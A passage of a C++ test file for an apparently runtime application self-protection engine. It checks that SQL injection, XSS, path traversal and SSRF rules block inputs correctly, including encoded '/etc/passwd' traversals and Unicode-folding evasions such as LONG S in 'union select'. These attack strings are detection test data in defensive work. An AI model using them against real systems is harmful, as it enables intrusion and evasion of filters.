       "RASP BLOCKED [SqlInjection]: payload matched rule 'hpp_pollution'"},
      {{"url_traversal"},
       RuleList::Path,
       "../x",
       "RASP BLOCKED [PathTraversal]: '../x' matched rule 'path_traversal_dotdot'"},
      {{"path_traversal_dotdot"},
       RuleList::Url,
       "http://h/../x",
       "RASP BLOCKED [PathTraversal]: URL 'http://h/../x' matched rule 'url_traversal'"},
      {{"path_traversal_dotdot"}, RuleList::Path, "../x", std::nullopt},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text.substr(0, 40));
    ScopedWaivers scoped(waiving(c.waived));
    std::optional<std::string> block = e.check(c.list, c.text, false);
    EXPECT_EQ(block, c.block);
    // The lookups that report on the table itself see every rule.
    EXPECT_EQ(engine().first_match(c.list, c.text),
              engine().first_match_one_by_one(c.list, c.text));
  }
  EXPECT_EQ(installed_rule_waivers(), RuleWaivers{});
}

TEST(SecurityChecks, RuleAndCategoryNames) {
  for (size_t i = 0; i < kRuleListCount; ++i) {
    auto list = static_cast<RuleList>(i);
    EXPECT_EQ(rule_list_named(rule_list_name(list)), list);
    std::span<const RuleSpec> rules = rule_table(list);
    for (size_t index = 0; index < rules.size(); ++index) {
      std::optional<RulePlace> place = ::find_rule(rules[index].name);
      ASSERT_TRUE(place) << rules[index].name;
      EXPECT_EQ(place->list, list);
      EXPECT_EQ(place->index, index);
      EXPECT_EQ(category_named(category_name(rules[index].category)), rules[index].category);
    }
  }
  EXPECT_EQ(::find_rule("cmdi_backtik"), std::nullopt);
  EXPECT_EQ(category_named("sqlinjection"), std::nullopt);
  EXPECT_EQ(rule_list_named("paths"), std::nullopt);
}

TEST(SecurityChecks, NormalisesOnRequest) {
  const SecurityEngine& e = engine();
  const std::string path = "..%2F..%2Fetc%2Fpasswd";
  EXPECT_EQ(e.check(RuleList::Path, path, false), std::nullopt);
  EXPECT_EQ(e.check(RuleList::Path, path, true),
            "RASP BLOCKED [PathTraversal]: '../../etc/passwd' matched rule "
            "'path_traversal_dotdot'");
  EXPECT_EQ(e.check(RuleList::Url, "HTTP://LOCALHOST/", true),
            "RASP BLOCKED [Ssrf]: URL 'http://localhost/' matched rule 'ssrf_localhost'");
  EXPECT_EQ(e.check(RuleList::Payload, "&lt;script&gt;", false), std::nullopt);
  EXPECT_EQ(e.check(RuleList::Payload, "&lt;script&gt;", true),
            "RASP BLOCKED [CrossSiteScripting]: payload matched rule 'xss_script_tag'");
  // A check never changes or normalises its input itself.
  EXPECT_EQ(e.check_path(path), std::nullopt);
}

TEST(SecurityChecks, IllFormedUtf8IsReadAsReplacementCharacters) {
  // "{{", an invalid byte, "}}": the byte still counts as a character for ".".
  EXPECT_EQ(first_rule(RuleList::Payload, "{{\xff}}"), "xss_angular_expr");
  EXPECT_EQ(first_rule(RuleList::Payload, "' or '\xff'='x'"), "sqli_or_true");
  EXPECT_EQ(normalize("A\xff"
                      "B"),
            "a\xEF\xBF\xBD"
            "b");
}

// The single pass over a list must report exactly what trying the rules one
// after another reports, whatever the text.
TEST(SecurityChecks, SinglePassAgreesWithRuleByRuleWalk) {
  std::vector<std::string> pieces;
  for (const RuleCase& c : kRuleCases) {
    pieces.push_back(c.blocks);
    pieces.push_back(c.passes);
  }
  for (const char* p : {"{{",
                        "}}",
                        "${",
                        "}",
                        "<%",
                        "%>",
                        "/*",
                        "*/",
                        "'",
                        " or ",
                        " and ",
                        "=",
                        "&",
                        "\n",
                        " ",
                        "é",
                        "\u00a0",
                        "١",
                        "select",
                        "union",
                        "case when ",
                        " then ",
                        "`",
                        "<svg ",
                        "<img ",
                        ">",
                        "\\n",
                        "%0a",
                        "{a,b}",
                        "sh",
                        "bash",
                        "transfer-encoding: chunked",
                        "content-length",
                        "<!doctype ",
                        "system ",
                        "x",
                        "1",
                        "_",
                        "token=",
                        "://",
                        "@",
                        ":",
                        "/",
                        "..",
                        "\\",
                        "*",
                        "?",
                        "#"}) {
    pieces.push_back(p);
  }
  std::mt19937 rng(1234);
  int compared = 0;
  for (int round = 0; round < 1500; ++round) {
    std::string text;
    int n = static_cast<int>(rng() % 12);
    for (int i = 0; i < n; ++i) text += pieces[rng() % pieces.size()];
    for (RuleList list : kLists) {
      ASSERT_EQ(engine().first_match(list, text), engine().first_match_one_by_one(list, text))
          << "list " << static_cast<int>(list) << " text: " << text;
      ++compared;
    }
  }
  EXPECT_EQ(compared, 1500 * 5);
}

TEST(SecurityChecks, BoundedGapMatcherAgreesWithPattern) {
  struct Shape {
    const char* pattern;
  };
  const Shape shapes[] = {
      {R"((?i)\w+=.{1,200}&\w+=)"}, {R"(\w+=.{0,3}&\w+=)"}, {R"(\w+:.{2,5}:\w+;)"}};
  const char* alphabet[] = {"a", "é", "1", "_", "=", "&", ":", ";", "!", " ", "\n", "·", "١", "€"};
  std::mt19937 rng(99);
  for (const Shape& s : shapes) {
    auto translated = translate_pattern(s.pattern);
    ASSERT_TRUE(translated.ok());
    ASSERT_TRUE(translated->gap.has_value()) << s.pattern;
    auto rule = SecurityEngine::r("gap", s.pattern, Category::SqlInjection);
    ASSERT_TRUE(rule.ok());
    int matched = 0;
    for (int round = 0; round < 4000; ++round) {
      std::string text;
      int n = static_cast<int>(rng() % 40);
      if (round % 10 == 0) n = static_cast<int>(rng() % 600);
      for (int i = 0; i < n; ++i) text += alphabet[rng() % std::size(alphabet)];
      bool expected = rule_matches(*rule, text);
      matched += expected;
      ASSERT_EQ(gap_match(*translated->gap, text), expected) << s.pattern << " on " << text;
    }
    // Both answers occur often enough to mean something.
    EXPECT_GT(matched, 25) << s.pattern;
    EXPECT_LT(matched, 3975) << s.pattern;
  }
}

// ---------------------------------------------------------------------------
// Byte forms: the Latin-1 screens that answer for texts they do not match.

// Texts for the byte forms: every rule's own cases, and pieces with
// characters outside ASCII next to and inside the constructs the rules look
// for (accents, non-ASCII digits and white space, KELVIN SIGN and LONG S,
// which fold to "k" and "s", full-width forms, four-byte characters).
std::vector<std::string> byte_form_pieces() {
  std::vector<std::string> pieces;
  for (const RuleCase& c : kRuleCases) {
    pieces.push_back(c.blocks);
    pieces.push_back(c.passes);
  }
  for (const UnicodeCase& c : kUnicodeCases) pieces.push_back(c.text);
  for (const char* p : {"é",
                        "\u212A",
                        "\u017F",
                        "١٢٣",
                        "\u00a0",
                        "\u0085",
                        "\u2003",
                        "\u3000",
                        "€",
                        "ß",
                        "İ",
                        "\U0001F600",
                        "ＳＥＬＥＣＴ",
                        "li\u212Ae",
                        "'li\u212Ae'",
                        "\u017Fleep(1",
                        "union \u017Felect",
                        "<\u017Fcript>",
                        "\u017Fcript",
                        "to\u212Aen=",
                        "é or 1=1",
                        "x\u00a0or\u00a01=1",
                        "{{é}}",
                        "${é}",
                        "<%é%>",
                        "a=é&b=",
                        "é=1&é=",
                        "0x١٢٣٤٥٦٧٨",
                        "char(١,٢)",
                        "{é,b} bash",
                        "`é id`",
                        "/*é*/",
                        "s/*é*/el",
                        "'é'='é'--",
                        "case when é then ",
                        "<svg é onload=",
                        "é",
                        " ",
                        "=",
                        "&",
                        "'",
                        "{{",
                        "}}",
                        "<",
                        ">",
                        "(",
                        ")",
                        ";",
                        "|",
                        "`",
                        "\n",
                        "\\n",
                        "%0a",
                        "select",
                        "union",
                        "or",
                        "1",
                        "_",
                        "x",
                        ":",
                        "/",
                        "..",
                        "#",
                        "*",
                        "?",
                        "@"}) {
    pieces.push_back(p);
  }
  return pieces;
}

RE2::Options latin1_options() {
  RE2::Options options;
  options.set_encoding(RE2::Options::EncodingLatin1);
  options.set_log_errors(false);
  options.set_max_mem(32 << 20);
  return options;
}

// Each rule's byte form matches wherever the rule does, and a list whose
// byte forms find nothing has no rule that matches.
TEST(SecurityByteForms, MatchWhereverTheRulesDo) {
  std::vector<std::string> pieces = byte_form_pieces();
  std::vector<std::string> texts = pieces;
  std::mt19937 rng(4321);
  for (int round = 0; round < 1500; ++round) {
    std::string text;
    int n = 1 + static_cast<int>(rng() % 8);
    for (int i = 0; i < n; ++i) text += pieces[rng() % pieces.size()];
    texts.push_back(std::move(text));
  }
  int rule_matches_seen = 0;
  for (RuleList list : kLists) {
    const std::vector<Rule>& rules = engine().rules(list);
    std::span<const RuleSpec> specs = rule_table(list);
    std::vector<std::unique_ptr<RE2>> byte_forms;
    for (const RuleSpec& spec : specs) {
      auto translated = translate_pattern(spec.pattern);
      ASSERT_TRUE(translated.ok()) << spec.name;
      ASSERT_FALSE(translated->byte_screen.empty()) << spec.name;
      byte_forms.push_back(std::make_unique<RE2>(translated->byte_screen, latin1_options()));
      ASSERT_TRUE(byte_forms.back()->ok()) << spec.name << ": " << byte_forms.back()->error();
    }
    for (const std::string& text : texts) {
      for (size_t i = 0; i < rules.size(); ++i) {
        if (!rule_matches(rules[i], text)) continue;
        ++rule_matches_seen;
        ASSERT_TRUE(RE2::PartialMatch(text, *byte_forms[i]))
            << rules[i].name << " matches but its byte form does not: " << text;
      }
      if (engine().byte_screen_passes(list, text)) {
        ASSERT_EQ(engine().first_match_one_by_one(list, text), std::nullopt) << text;
      }
    }
  }
  EXPECT_GT(rule_matches_seen, 1000);
}

// Ordinary text, with accented letters, is answered by the byte forms alone;
// text that may match goes on to the full automaton.
TEST(SecurityByteForms, OrdinaryTextNeedsNothingElse) {
  std::string prose = normalize(
      "The café by the river opened early. Naïve visitors walked über the bridge,\n"
      "along the Straße, déjà vu: 1998 was a good year (for coffee); ask the people!\n");
  EXPECT_TRUE(engine().byte_screen_passes(RuleList::Payload, prose));
  EXPECT_EQ(engine().first_match(RuleList::Payload, prose), std::nullopt);
  for (const char* text : {"é or 1=1", "union \u017Felect", "'li\u212Ae'"}) {
    EXPECT_FALSE(engine().byte_screen_passes(RuleList::Payload, text)) << text;
    EXPECT_NE(engine().first_match(RuleList::Payload, text), std::nullopt) << text;
  }
}

// The byte forms let k and s stand for characters outside ASCII because
// KELVIN SIGN and LONG S are the only ones that fold to an ASCII letter.
TEST(SecurityByteForms, OnlyKelvinSignAndLongSFoldToAscii) {
  std::string others;
  for (UChar32 c = 0x80; c <= 0x10FFFF; ++c) {
    if (c >= 0xD800 && c <= 0xDFFF) continue;
    bool folds_to_ascii = u_foldCase(c, U_FOLD_CASE_DEFAULT) < 0x80;
    ASSERT_EQ(folds_to_ascii, c == 0x212A || c == 0x17F) << std::hex << c;
    if (c != 0x212A && c != 0x17F) append_utf8(others, static_cast<uint32_t>(c));
  }
  // RE2's own case folding agrees.
  for (char letter = 'a'; letter <= 'z'; ++letter) {
    RE2 folded(std::string("(?i)") + letter);
    ASSERT_TRUE(folded.ok());
    EXPECT_FALSE(RE2::PartialMatch(others, folded)) << letter;
  }
  EXPECT_TRUE(RE2::PartialMatch("\u212A", "(?i)k"));
  EXPECT_TRUE(RE2::PartialMatch("\u017F", "(?i)s"));
}

// ---------------------------------------------------------------------------
// The factor screen: the factors of each byte form, and the scan that
// searches only the windows around them.

uint8_t ascii_lower(char c) {
  auto b = static_cast<uint8_t>(c);
  return b >= 'A' && b <= 'Z' ? static_cast<uint8_t>(b + 32) : b;
}

// True when text[begin, end) holds one of the factors with what lies before
// and after it inside the factor's reaches.
bool holds_factor(const std::vector<Factor>& factors, std::string_view text, size_t begin,
                  size_t end) {
  auto within = [&](const ByteReach& reach, size_t from, size_t to) {
    if (reach.max >= 0 && to - from > static_cast<size_t>(reach.max)) return false;
    for (size_t i = from; i < to; ++i) {
      if (!reach.bytes.has(static_cast<uint8_t>(text[i]))) return false;
    }
    return true;
  };
  for (const Factor& f : factors) {
    for (size_t p = begin; p + f.text.size() <= end; ++p) {
      bool same = true;
      for (size_t k = 0; k < f.text.size() && same; ++k) {
        same = ascii_lower(text[p + k]) == static_cast<uint8_t>(f.text[k]);
      }
      if (same && within(f.before, begin, p) && within(f.after, p + f.text.size(), end)) {
        return true;
      }
    }
  }
  return false;
}

// Texts for the factor tests: the byte-form pieces, random joins of them,
// and upper-case forms of both.
std::vector<std::string> factor_texts() {
  std::vector<std::string> pieces = byte_form_pieces();
  std::vector<std::string> texts = pieces;
  std::mt19937 rng(2468);
  for (int round = 0; round < 1200; ++round) {
    std::string text;
    int n = 1 + static_cast<int>(rng() % 6);
    for (int i = 0; i < n; ++i) text += pieces[rng() % pieces.size()];
    texts.push_back(std::move(text));
  }
  size_t count = texts.size();
  for (size_t i = 0; i < count; ++i) {
    std::string upper = texts[i];
    for (char& c : upper) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
    if (upper != texts[i]) texts.push_back(std::move(upper));
  }
  return texts;
}

// Every match of every byte form, leftmost-first and longest from each
// start, holds a factor within its reaches: the claim the scan rests on.
TEST(SecurityFactors, EveryMatchOfAByteFormHoldsAFactor) {
  std::vector<std::string> texts = factor_texts();
  RE2::Options longest = latin1_options();
  longest.set_longest_match(true);
  int matches_checked = 0;
  for (RuleList list : kLists) {
    for (const RuleSpec& spec : rule_table(list)) {
      auto translated = translate_pattern(spec.pattern);
      ASSERT_TRUE(translated.ok()) << spec.name;
      const std::vector<Factor>& factors = translated->factors;
      ASSERT_FALSE(factors.empty()) << spec.name;
      for (const Factor& f : factors) {
        EXPECT_FALSE(f.text.empty()) << spec.name;
        EXPECT_LE(f.text.size(), 48u) << spec.name;
        for (char c : f.text) {
          EXPECT_EQ(ascii_lower(c), static_cast<uint8_t>(c)) << spec.name << ": " << f.text;
          EXPECT_LT(static_cast<uint8_t>(c), 0x80) << spec.name << ": " << f.text;
        }
      }
      RE2 first(translated->byte_screen, latin1_options());
      RE2 most(translated->byte_screen, longest);
      ASSERT_TRUE(first.ok() && most.ok()) << spec.name;
      for (const std::string& text : texts) {
        if (!RE2::PartialMatch(text, first)) continue;
        re2::StringPiece whole(text);
        for (size_t start = 0; start <= text.size(); ++start) {
          for (const RE2* re : {&first, &most}) {
            re2::StringPiece m;
            if (!re->Match(whole, start, text.size(), RE2::ANCHOR_START, &m, 1)) continue;
            size_t begin = static_cast<size_t>(m.data() - text.data());
            ASSERT_TRUE(holds_factor(factors, text, begin, begin + m.size()))
                << spec.name << " matches \"" << std::string(m.data(), m.size()) << "\" in \""
                << text << "\" without a factor";
            ++matches_checked;
          }
        }
      }
    }
  }
  EXPECT_GT(matches_checked, 20000);
}

// The scan with one rule's factors alone, its windows searched with that
// rule's byte form, lets no text through that the byte form matches: no
// other rule's windows can cover for a window too short. The texts are
// shifted by up to three bytes, so that every piece meets the scan's
// two-byte steps at both parities, the ends of the text included.
TEST(SecurityFactors, EachRuleAloneLetsNoMatchThrough) {
  std::vector<std::string> texts;
  for (std::string& text : factor_texts()) {
    for (std::string_view prefix : {"", "a", "a ", "(a)"})
      texts.push_back(std::string(prefix) + text);
  }
  int matched = 0;
  for (RuleList list : kLists) {
    for (const RuleSpec& spec : rule_table(list)) {
      auto translated = translate_pattern(spec.pattern);
      ASSERT_TRUE(translated.ok()) << spec.name;
      FactorScreen screen(translated->factors);
      RE2 form(translated->byte_screen, latin1_options());
      ASSERT_TRUE(form.ok()) << spec.name;
      for (const std::string& text : texts) {
        if (!RE2::PartialMatch(text, form)) continue;
        ++matched;
        std::string_view whole(text);
        bool may_match = screen.scan(whole, [&](size_t begin, size_t end) {
          re2::StringPiece window(text.data() + begin, end - begin);
          return RE2::PartialMatch(window, form);
        });
        ASSERT_TRUE(may_match) << spec.name << " matches \"" << text << "\" in no window";
      }
    }
  }
  EXPECT_GT(matched, 20000);
}

// The same on made-up patterns whose factors have bounded and unbounded
// reaches on either side, short factors and long ones, case folding and
// Unicode classes, over random texts of their own bytes.
TEST(SecurityFactors, MadeUpPatternsLetNoMatchThrough) {
  struct Shape {
    const char* pattern;
    const char* alphabet;  // bytes the texts are made of
  };
  const Shape shapes[] = {
      {"[a-c]{1,3}#[d-f]{1,3}", "abcdef#x"},
      {"[a-c]{2}#", "abc#x"},
      {"#[d-f]{0,2}$", "def#x"},
      {"x{1,4}yz{2,5}", "xyz"},
      {"(?i)ab{0,3}=", "aAbB=c"},
      {"(?i)\\w{2,4}==", "ab=_ "},
      {"\\d{1,5}%\\d+", "12%a"},
      {"(?i)(kin|sea)\\s*;", "kinsea; K"},
      {"\\bor\\b\\s+\\d", "or 1 xo"},
      {"(?i)qqq(rr|s{2,3})tt", "qrstQRST"},
      {"[^ab]{3}!", "ab!c d"},
      {"ab(cd|ef)+gh", "abcdefgh"},
      {".{2,3}xy", "axy "},
      // Factors inside long runs of their own reach bytes: walks from later
      // occurrences reuse the runs found before.
      {"=[a-z=]*!", "ab=!"},
      {"[a-c#]*#[d-f]", "abc#d"},
      {"[a-c#]{0,40}#[a-c#]{0,40}d", "abc#d"},
  };
  std::mt19937 rng(8642);
  int matched = 0;
  for (const Shape& shape : shapes) {
    auto translated = translate_pattern(shape.pattern);
    ASSERT_TRUE(translated.ok()) << shape.pattern;
    ASSERT_FALSE(translated->factors.empty()) << shape.pattern;
    FactorScreen screen(translated->factors);
    RE2 form(translated->byte_screen, latin1_options());
    ASSERT_TRUE(form.ok()) << shape.pattern;
    std::string_view alphabet = shape.alphabet;
    std::vector<std::string> alphabet_and_more = {"é", "\u017F", "\u212A", "\u00a0"};
    for (char c : alphabet) alphabet_and_more.emplace_back(1, c);
    for (int round = 0; round < 3000; ++round) {
      std::string text;
      size_t size = 1 + rng() % (round % 10 == 0 ? 3000 : 40);
      while (text.size() < size) text += alphabet_and_more[rng() % alphabet_and_more.size()];
      bool expected = RE2::PartialMatch(text, form);
      bool may_match = screen.scan(text, [&](size_t begin, size_t end) {
        return RE2::PartialMatch(re2::StringPiece(text.data() + begin, end - begin), form);
      });
      if (expected) {
        ++matched;
        ASSERT_TRUE(may_match) << shape.pattern << " matches \"" << text << "\" in no window";
      }
    }
  }
  EXPECT_GT(matched, 5000);
}

// Filler of ordinary words, `size` bytes long.
std::string filler(size_t size, uint32_t seed) {
  static const char* const kWords[] = {"the",  "river", "café",  "naïve",  "walked", "along",
                                       "1998", "over",  "quiet", "straße", "garden", "of"};
  std::mt19937 rng(seed);
  std::string out;
  while (out.size() < size + 8) {
    out += kWords[rng() % std::size(kWords)];
    out += rng() % 5 == 0 ? ", " : " ";
  }
  out.resize(size);
  // End on a whole character.
  while (!out.empty() && static_cast<unsigned char>(out.back()) >= 0x80) out.back() = 'x';
  return out;
}

// Whether the screen lets a text through must agree with the rules, for
// every rule's blocking example at every alignment the scan can meet it in
// (its two-byte steps and eight-byte loads), at the very end of the text,
// and in upper case.
TEST(SecurityFactors, ScreenFindsEveryRuleAtEveryOffset) {
  int blocked = 0;
  for (const RuleCase& c : kRuleCases) {
    for (const std::string& example : {c.blocks, normalize(c.blocks)}) {
      std::string upper = example;
      for (char& ch : upper) ch = static_cast<char>(std::toupper(static_cast<unsigned char>(ch)));
      for (const std::string& piece : {example, upper}) {
        for (size_t before : {0, 1, 2, 3, 5, 6, 7, 8, 9, 15, 16, 17, 1000, 1001}) {
          for (size_t after : {0, 1, 2, 7, 8, 9, 1200}) {
            std::string text = filler(before, 7) + piece + filler(after, 9);
            std::optional<size_t> expected = engine().first_match_one_by_one(c.list, text);
            if (expected) {
              ++blocked;
              ASSERT_FALSE(engine().factor_screen_passes(c.list, text))
                  << c.rule << " at " << before << ": " << text;
            }
            ASSERT_EQ(engine().first_match(c.list, text), expected) << c.rule << ": " << text;
          }
        }
      }
    }
  }
  EXPECT_GT(blocked, 10000);
}

// Long texts (which go through the screen) get the answer of the rule-by-
// rule walk: ordinary words with pieces that open, close or nearly match
// rules spread through them, some across the windows of others.
TEST(SecurityFactors, LongTextsAgreeWithRuleByRuleWalk) {
  std::vector<std::string> pieces = byte_form_pieces();
  std::mt19937 rng(97531);
  int matched = 0, passed = 0;
  for (int round = 0; round < 300; ++round) {
    std::string text;
    size_t size = 1024 + rng() % 3000;
    int n = static_cast<int>(rng() % 5);
    while (text.size() < size) {
      text += filler(rng() % 600, static_cast<uint32_t>(round));
      if (n-- > 0) text += pieces[rng() % pieces.size()];
    }
    if (round % 3 == 0) text = normalize(text);
    for (RuleList list : kLists) {
      std::optional<size_t> expected = engine().first_match_one_by_one(list, text);
      ASSERT_EQ(engine().first_match(list, text), expected)
          << "list " << static_cast<int>(list) << " text: " << text;
      if (engine().factor_screen_passes(list, text)) {
        ASSERT_EQ(expected, std::nullopt) << text;
        ++passed;
      }
      expected ? ++matched : 0;
    }
  }
  EXPECT_GT(matched, 200);
  EXPECT_GT(passed, 200);
}

// Texts dense in factors (windows that merge into one, or cover so much
// that the screen gives up), factors inside long runs of their reach bytes,
// and a match after a long stretch without factors.
TEST(SecurityFactors, DenseTextsAndLongRuns) {
  auto repeat = [](std::string_view unit, size_t size) {
    std::string out;
    while (out.size() < size) out += unit;
    out.resize(size);
    return out;
  };
  std::string long_word(100000, 'a');
  std::string words = repeat("word ", 100000);
  const std::string texts[] = {
      repeat("a=bb&! ", 200000),
      repeat("x=1 ", 150000),
      repeat("'", 70000),
      repeat("ab=", 70000) + "&b=",
      long_word + "=" + long_word + "&" + long_word + "=",
      repeat("a=", 60000) + "&" + repeat("b", 70000) + "=",
      repeat("{a,b} ", 20000) + words + "bash",
      words + "union \u017Felect" + words,
      words + "UNION  ALL\tSELECT" + words,
      words + "{{" + words + "}}",
      words + "case when " + words + " then ",
      repeat("case when ", 20000),
      repeat("when ", 30000) + "case " + words + "when x then y",
      filler(65530, 3) + "<script>",
      filler(65536, 3) + "'; --'",
      repeat("<!-- -->", 30000) + "javascript:",
  };
  for (const std::string& text : texts) {
    for (RuleList list : {RuleList::Payload, RuleList::WriteContent}) {
      bool bytes_pass = engine().byte_screen_passes(list, text);
      bool factors_pass = engine().factor_screen_passes(list, text);
      if (factors_pass) {
        ASSERT_TRUE(bytes_pass) << text.substr(0, 60);
      }
      std::optional<size_t> expected;
      if (!bytes_pass) expected = engine().first_match_one_by_one(list, text);
      ASSERT_EQ(engine().first_match(list, text), expected) << text.substr(0, 60);
      if (expected) {
        ASSERT_FALSE(factors_pass) << text.substr(0, 60);
      }
    }
  }
}

// Ordinary text, with accented letters, needs nothing but the screen's scan;
// text with a match, in any case or Unicode form of it, does not get
// through.
TEST(SecurityFactors, OrdinaryProseNeedsOnlyTheScan) {
  std::string prose = normalize(filler(20000, 5) +
                                "\nThe café by the river opened early. Naïve visitors walked über "
                                "the bridge,\nalong the Straße, déjà vu: 1998 was a good year.\n");
  EXPECT_TRUE(engine().factor_screen_passes(RuleList::Payload, prose));
  EXPECT_EQ(engine().first_match(RuleList::Payload, prose), std::nullopt);
  for (const char* inserted : {"é or 1=1", "union \u017Felect", "'li\u212Ae'", "UNION SELECT",
                               "ＵＮＩＯＮ ＳＥＬＥＣＴ", "\u017Fleep(1)", "x\u00a0or\u00a01=1"}) {
    std::string word = std::string(" ") + inserted + " ";
    for (std::string text :
         {prose + word, word + prose, prose.substr(0, 9999) + word + prose.substr(9999)}) {
      // The raw form of full-width text matches nothing; the normalised
      // form of every one matches.
      for (const std::string& form : {text, normalize(text)}) {
        std::optional<size_t> expected = engine().first_match_one_by_one(RuleList::Payload, form);
        if (form != text) {
          ASSERT_NE(expected, std::nullopt) << inserted;
        }
        if (expected) {
          EXPECT_FALSE(engine().factor_screen_passes(RuleList::Payload, form)) << inserted;
        }
        EXPECT_EQ(engine().first_match(RuleList::Payload, form), expected) << inserted;
      }
    }
  }
}

// A screen takes in the loop-free head of a group that every match enters:
// ordinary words such as "selection" are not even candidates for
// sqli_comment_space, whose matches all hold "select/*".
TEST(SecurityByteForms, ScreensTakeInTheHeadOfARequiredGroup) {
  auto translated = translate_pattern(R"((?i)select(/\*.*\*/)+\w)");
  ASSERT_TRUE(translated.ok());
  EXPECT_FALSE(translated->exact);
  RE2 screen(translated->screen);
  RE2 bytes(translated->byte_screen, latin1_options());
  for (const char* text : {"selection", "selected items", "SELECT x", "select /* */x"}) {
    EXPECT_FALSE(RE2::PartialMatch(text, screen)) << text;
    EXPECT_FALSE(RE2::PartialMatch(text, bytes)) << text;
  }
  for (const char* text : {"select/**/x", "SELECT/* a */b", "\u017Felect/*"}) {
    EXPECT_TRUE(RE2::PartialMatch(text, screen)) << text;
    EXPECT_TRUE(RE2::PartialMatch(text, bytes)) << text;
  }
  std::string prose =
      normalize(filler(30000, 4) + " the selection was selected. " + filler(3000, 2));
  EXPECT_TRUE(engine().factor_screen_passes(RuleList::Payload, prose));
  EXPECT_TRUE(engine().byte_screen_passes(RuleList::Payload, prose));
}

TEST(SecurityRules, NegatedClassEscapes) {
  struct Case {
    const char* pattern;
    const char* text;
    bool matches;
  };
  const Case cases[] = {
      {R"(^\W$)", "-", true},      {R"(^\W$)", "a", false},          {R"(^\W$)", "é", false},
      {R"(^\D$)", "x", true},      {R"(^\D$)", "5", false},          {R"(^\D$)", "١", false},
      {R"(^\S$)", "x", true},      {R"(^\S$)", " ", false},          {R"(^\S$)", "\u00a0", false},
      {R"(^[\W]$)", "-", true},    {R"(^[\W]$)", "a", false},        {R"(^[\D]$)", "5", false},
      {R"((?i)^\W$)", "K", false}, {R"((?i)^\W$)", "\u212A", false},
  };
  for (const Case& c : cases) {
    auto rule = SecurityEngine::r("t", c.pattern, Category::SqlInjection);
    ASSERT_TRUE(rule.ok()) << rule.error();
    EXPECT_EQ(rule_matches(*rule, c.text), c.matches) << c.pattern << " on " << c.text;
  }
}

TEST(SecurityEngineGlobal, ConcurrentFirstUseBuildsOneEngine) {
  GTEST_FLAG_SET(death_test_style, "threadsafe");
  // Runs in a fresh process so that this is the engine's first use.
  EXPECT_EXIT(
      {
        constexpr int kThreads = 16;
        std::latch start(kThreads);
        std::vector<const SecurityEngine*> seen(kThreads, nullptr);
        std::atomic<int> wrong{0};
        std::vector<std::thread> threads;
        for (int t = 0; t < kThreads; ++t) {
          threads.emplace_back([&, t] {
            start.arrive_and_wait();
            const SecurityEngine& e = SecurityEngine::global();
            seen[t] = &e;
            for (int i = 0; i < 20; ++i) {
              if (e.check_payload("a=1&b=2") !=
                  "RASP BLOCKED [SqlInjection]: payload matched rule 'hpp_pollution'") {
                ++wrong;
              }
              if (e.check_path("notes/today.txt").has_value()) ++wrong;
              if (e.check_url("http://10.0.0.1/") !=
                  "RASP BLOCKED [Ssrf]: URL 'http://10.0.0.1/' matched rule 'ssrf_private_a'") {
                ++wrong;
              }
            }
          });
        }
        for (std::thread& th : threads) th.join();
        bool same = true;
        for (const SecurityEngine* p : seen) same = same && p == seen[0] && p != nullptr;
        std::exit(same && wrong == 0 ? 0 : 1);
      },
      ::testing::ExitedWithCode(0), "");
}

TEST(SecurityEngineGlobal, CreateGivesIndependentEngines) {
  SecurityEngine a = SecurityEngine::create();
  EXPECT_NE(&a, &SecurityEngine::global());
  EXPECT_EQ(a.check_payload("{{7*7}}"),
            "RASP BLOCKED [CrossSiteScripting]: payload matched rule 'xss_angular_expr'");
  EXPECT_EQ(&SecurityEngine::global(), &SecurityEngine::global());
}

// ---------------------------------------------------------------------------
// Normalisation.

struct NormCase {
  std::string input;
  std::string expected;
};

TEST(SecurityNormalize, Cases) {
  const std::string marker(kEncodingDepthMarker);
  // "%" wrapped in n levels of "%25" and then "2e": n + 1 levels in all.
  auto nested = [](int levels) {
    std::string s = "%2e";
    for (int i = 1; i < levels; ++i) s = "%25" + s.substr(1);
    return s;
  };
  const NormCase cases[] = {
      {"", ""},
      {"..%2F..%2Fetc%2Fpasswd", "../../etc/passwd"},
      {"%252e%252e%252f", "../"},
      {"%u002e%u002e/", "../"},
      {"%U0041", "a"},
      {"%uD800", "%ud800"},
      {"%uDFFF%41", "%udfffa"},
      {"%u+041", "a"},
      {"%+4", "\x04"},
      {"%+g", "%+g"},
      {"%u++41", "%u++41"},
      {"%u00e9", "é"},
      {"%e9", "é"},
      {"%C3%A9", "ã©"},  // each escape is one character, not one byte
      {"%é9", "%é9"},
      {"%uéé", "%uéé"},
      {"50%", "50%"},
      {"%4", "%4"},
      {"%", "%"},
      {"%%41", "%a"},
      {"%00", ""},
      {"a%00b\0c"s, "abc"},
      {"a+b", "a+b"},
      {"ＥＴＣ／ＰＡＳＳＷＤ", "etc/passwd"},
      {"ｅｔｃ", "etc"},
      {"\uFF01\uFF5E\uFF00\uFF5F", "!~\uFF00\uFF5F"},
      {"a\t\t b", "a b"},
      {" \t\n", " "},
      {"\v a \u00a0\u2003b\u3000", " a b "},
      {"a\0 \0 b"s, "a b"},
      {"a\u200bb", "a\u200bb"},
      {"a\u0085\u1680\u2028\u2029\u202f\u205fb", "a b"},
      {"&LT;SCRIPT&GT;", "<script>"},
      {"&amp;lt;", "&lt;"},
      {"&QUOT;&#X27;&#39;&apos;&#X2F;&#47;&#x5C;&#92;&#60;&#62;&#34;", "\"'''//\\\\<>\""},
      {"&lt&gt;", "&lt>"},
      {"café/naïve", "café/naïve"},
      {"CAFÉ/NAÏVE", "café/naïve"},
      {"ΟΔΟΣ ΟΔΟΣ.", "\u03bf\u03b4\u03bf\u03c2 \u03bf\u03b4\u03bf\u03c2."},  // final sigma at the
                                                                             // end of each word
      {"ΣΑ", "σα"},
      {"İ", "i\u0307"},  // full lower-case mapping
      {"ẞ", "ß"},
      {nested(7), "."},
      {nested(8), marker},
      {"%2500", ""},
      {"%25252525252525250041", marker},
  };
  for (const NormCase& c : cases) {
    EXPECT_EQ(normalize(c.input), c.expected) << "input: " << c.input;
  }
  EXPECT_EQ(marker.size(), 34u);
  EXPECT_EQ(marker, "RASP_ENCODING_DEPTH_EXCEEDED \0 ../"s);
}

std::string icu_lower(const std::string& text) {
  std::string out;
  icu::StringByteSink<std::string> sink(&out);
  UErrorCode status = U_ZERO_ERROR;
  icu::CaseMap::utf8ToLower("", 0, icu::StringPiece(text.data(), static_cast<int32_t>(text.size())),
                            sink, nullptr, status);
  EXPECT_FALSE(U_FAILURE(status));
  return out;
}

// Lower-casing character by character must give what ICU gives for the whole
